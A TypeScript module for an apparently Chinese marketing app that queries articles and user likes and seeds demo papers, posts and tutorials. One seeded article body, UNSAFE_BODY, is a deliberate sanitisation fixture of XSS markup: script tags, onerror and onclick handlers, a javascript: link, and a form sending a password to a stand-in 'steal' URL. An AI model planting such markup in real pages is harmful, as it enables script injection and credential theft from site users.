// Content shared by all users: articles with each user's likes and collections, plus the demo
// daily papers, copywriting posts and tutorials.
import type { Db } from '../core/db'
import type { SeedContext } from './context'

/** The list id meaning "the articles I collected". */
export const MY_MARKS = -1

/** What a list row carries: everything but the body, which the detail page fetches apart. */
const LIST_COLUMNS = 'a.id, a.createTime, a.cateId, a.title, a.image, a.author, a.favorNum, a.markNum'

/** One page of articles: of a category, every one (0 or none), or those the user collected. */
export function listArticles(
  db: Db,
  userId: number,
  id: number | undefined,
  { pageNo, pageSize, order }: { pageNo: number; pageSize: number; order: 'asc' | 'desc' },
) {
  let from = 'app_article a'
  let where = ''
  const args: number[] = []
  if (id === MY_MARKS) {
    from += ' join article_user u on u.articleId = a.id and u.userId = ? and u.isMark = 1'
    args.push(userId)
  } else if (id !== undefined && id !== 0) {
    where = ' where a.cateId = ?'
    args.push(id)
  }
  const { total } = db.prepare(`select count(*) as total from ${from}${where}`).get(...args) as { total: number }
  const list = db
    .prepare(`select ${LIST_COLUMNS} from ${from}${where} order by a.id ${order} limit ? offset ?`)
    .all(...args, pageSize, (pageNo - 1) * pageSize)
  return { list, total }
}

const FLAGS = { favor: { flag: 'isFavor', count: 'favorNum' }, mark: { flag: 'isMark', count: 'markNum' } } as const
export type FlagKey = keyof typeof FLAGS

export function articleExists(db: Db, id: number): boolean {
  return db.prepare('select 1 from app_article where id = ?').get(id) !== undefined
}

/**
 * Sets the user's like or collection of an article. The article's count moves only when the flag
 * really changes, so a repeated request (a retry, a second device) never counts twice.
 */
export function setFlags(db: Db, userId: number, id: number, changes: { key: FlagKey; value: 0 | 1 }[]): void {
  db.transaction(() => {
    db.prepare('insert or ignore into article_user (userId, articleId) values (?, ?)').run(userId, id)
    for (const { key, value } of changes) {
      const { flag, count } = FLAGS[key]
      const moved = db
        .prepare(`update article_user set ${flag} = ? where userId = ? and articleId = ? and ${flag} != ?`)
        .run(value, userId, id, value).changes
      if (moved === 0) continue
      db.prepare(`update app_article set ${count} = max(0, ${count} + ?) where id = ?`).run(value ? 1 : -1, id)
    }
  })()
}

/** The user's flags of an article, or null when untouched. */
export function flagsOf(db: Db, userId: number, id: number) {
  const row = db.prepare('select isFavor, isMark from article_user where userId = ? and articleId = ?').get(userId, id)
  return row ?? null
}

// ---- Demo content ----

const DAY = 86400
/** The papers are published for the service's home time zone, UTC+8. */
const HOME_OFFSET = 8 * 3600

/** Unix seconds of the UTC+8 midnight that begins the day holding `sec`. */
export function homeMidnight(sec: number): number {
  return Math.floor((sec + HOME_OFFSET) / DAY) * DAY - HOME_OFFSET
}

const IMG = (name: string) => `/static/content/${name}.png`

const PAPER_LINES = [
  '国家统计局：上月社会消费品零售总额同比增长，服务消费持续回暖。',
  '多地出台促消费措施，发放餐饮、家电消费券。',
  '跨境电商进出口规模再创新高，中小卖家加速出海。',
  '小微企业普惠贷款余额稳步增长，融资成本继续下降。',
  '短视频平台本地生活业务快速扩张，商家到店核销量翻倍。',
  '新能源汽车下乡活动启动，县域市场成为新增长点。',
  '文旅市场热度不减，周末短途游订单同比大幅上升。',
  '社区团购进入精细化运营阶段，生鲜履约效率提升。',
  '多家银行下调存款利率，理财产品收益整体平稳。',
  '人工智能应用加速落地，营销、客服场景最受关注。',
]
const PAPER_TIPS = [
  '【微语】路虽远，行则将至；事虽难，做则必成。',
  '【微语】每一次拜访，都是离成交更近的一步。',
  '【微语】用心服务每一位客户，口碑自然来。',
]
/** Days back from today that have no paper, so the empty view can be seen. */
const PAPER_GAPS = new Set([3, 10])
const PAPER_DAYS = 28

function seedPapers(db: Db, nowSec: number): void {
  const add = db.prepare('insert into app_paper (createTime, date, title, content, tip) values (?, ?, ?, ?, ?)')
  const today = homeMidnight(nowSec)
  for (let back = PAPER_DAYS - 1; back >= 0; back--) {
    if (PAPER_GAPS.has(back)) continue
    const date = today - back * DAY
    const d = new Date((date + HOME_OFFSET) * 1000)
    const title = `${d.getUTCMonth() + 1}月${d.getUTCDate()}日 Kelvora每日早报`
    const lines = Array.from({ length: 5 }, (_, i) => `${i + 1}. ${PAPER_LINES[(back + i * 3) % PAPER_LINES.length]}`)
    add.run(date + 6 * 3600, date, title, lines.join('\n'), PAPER_TIPS[back % PAPER_TIPS.length])
  }
}

const MATERIAL_CATES: [string, string][] = [
  ['门店引流', IMG('cate_shop')],
  ['节日营销', IMG('cate_festival')],
  ['朋友圈日常', IMG('cate_life')],
]
const MATERIAL_TEXTS = [
  '新店开业第一周，进店即送精美礼品一份，转发本条再享九折！地址就在小区门口，欢迎大家来坐坐。',
  '好的产品会说话，老客户回购率超过六成。想了解的朋友私信我，免费寄送体验装。',
  '周末不打烊，营业到晚上十点。提前预约可免排队，带朋友来还有双人优惠。',
  '感谢每一位信任我们的顾客，你们的认可是我们最大的动力。',
  '限时三天，满200减50，名额有限先到先得！',
]
const MATERIAL_PICS = ['pic_1', 'pic_2', 'pic_3', 'pic_4']
/** Image counts in turn, so every layout of the image block shows: none, one, two, three, four. */
const IMAGE_COUNTS = [1, 3, 0, 2, 4]

function seedMaterials(db: Db, nowSec: number): void {
  const addCate = db.prepare('insert into app_material_cate (createTime, name, cover) values (?, ?, ?)')
  const addPost = db.prepare(
    'insert into app_material (createTime, cateId, cateName, content, imgs) values (?, ?, ?, ?, ?)',
  )
  MATERIAL_CATES.forEach(([name, cover], c) => {
    const cateId = Number(addCate.run(nowSec, name, cover).lastInsertRowid)
    // The first category holds more than two pages, so paging can be seen.
    const count = c === 0 ? 23 : 6
    for (let i = 0; i < count; i++) {
      const n = IMAGE_COUNTS[i % IMAGE_COUNTS.length] ?? 0
      const imgs = Array.from({ length: n }, (_, k) => IMG(MATERIAL_PICS[(i + k) % MATERIAL_PICS.length] ?? 'pic_1'))
      addPost.run(nowSec - (count - i) * 600, cateId, name, MATERIAL_TEXTS[i % MATERIAL_TEXTS.length], imgs.join(';'))
    }
  })
}

const ARTICLE_CATES = ['营销技巧', '行业资讯', '成功案例']

const SAFE_BODY = `<h3>为什么要做客户分层</h3>
<p>客户不是越多越好，<strong>找准对的客户</strong>才能事半功倍。按照意向程度把客户分成三层，跟进节奏各不相同。</p>
<ul><li>高意向：三天内再次联系</li><li>中意向：一周一次关怀</li><li>低意向：节假日问候</li></ul>
<p><img src="${IMG('pic_2')}" alt="客户分层示意"></p>
<p>坚持记录每一次跟进，<em>数据</em>会告诉你下一步该做什么。</p>`

/** Markup a careless editor or an attacker could put into an article; the app must show text only. */
const UNSAFE_BODY = `<p>节日活动前，先把老客户的名单整理出来。</p>
<script>document.title = 'hacked'</script>
<img src="x" onerror="alert('xss')">
<p><a href="javascript:alert(1)">点此领取福利</a></p>
<iframe src="https://example.com/ad"></iframe>
<form action="https://example.com/steal"><input name="pwd" placeholder="输入密码"></form>
<p style="color:#2aae67" onclick="alert(2)">活动结束后，别忘了回访每一位到店的客户。</p>`

const ARTICLES: { cate: number; title: string; image: string; author: string; body: string }[] = [
  { cate: 0, title: '三步做好客户分层', image: IMG('article_1'), author: '凯沃运营', body: SAFE_BODY },
  { cate: 1, title: '本地生活商家的新机会', image: IMG('article_2'), author: '', body: SAFE_BODY },
  { cate: 0, title: '春季营销活动策划指南', image: IMG('article_3'), author: '王老师', body: UNSAFE_BODY },
  { cate: 2, title: '一家社区小店的获客故事', image: IMG('article_1'), author: '', body: SAFE_BODY },
]

function seedArticles(db: Db, nowSec: number): void {
  const addCate = db.prepare('insert into app_article_cate (createTime, name) values (?, ?)')
  const cateIds = ARTICLE_CATES.map((name) => Number(addCate.run(nowSec, name).lastInsertRowid))
  const add = db.prepare(
    `insert into app_article (createTime, cateId, title, image, author, content, favorNum, markNum)
     values (?, ?, ?, ?, ?, ?, ?, ?)`,
  )
  // Enough articles for a second page of "最新文章".
  for (let i = 0; i < 14; i++) {
    const a = ARTICLES[i % ARTICLES.length]!
    const round = Math.floor(i / ARTICLES.length)
    const title = round === 0 ? a.title : `${a.title}（${round + 1}）`
    add.run(nowSec - (14 - i) * 7200, cateIds[a.cate], title, a.image, a.author, a.body, 3 + i * 2, 1 + i)
  }
}

/** A six-second demo clip (WebM, VP8) recorded from a drawn canvas. */
export const TUTORIAL_VIDEO = '/static/content/newer_video.webm'

function seedTutorials(db: Db, nowSec: number): void {
  const add = db.prepare('insert into app_started (createTime, title, cover, imgs, url) values (?, ?, ?, ?, ?)')
  const steps = ['newer_step_1', 'newer_step_2', 'newer_step_3'].map(IMG).join(',')
  add.run(nowSec, '三分钟学会地图采集', IMG('newer_cover_1'), steps, TUTORIAL_VIDEO)
  add.run(nowSec, '群发短信入门', IMG('newer_cover_2'), steps, '')
  add.run(nowSec, '客户跟进演示', IMG('newer_cover_1'), '', TUTORIAL_VIDEO)
}

export function seedContent({ db, nowSec }: SeedContext): void {
  seedPapers(db, nowSec)
  seedMaterials(db, nowSec)
  seedArticles(db, nowSec)
  seedTutorials(db, nowSec)
}
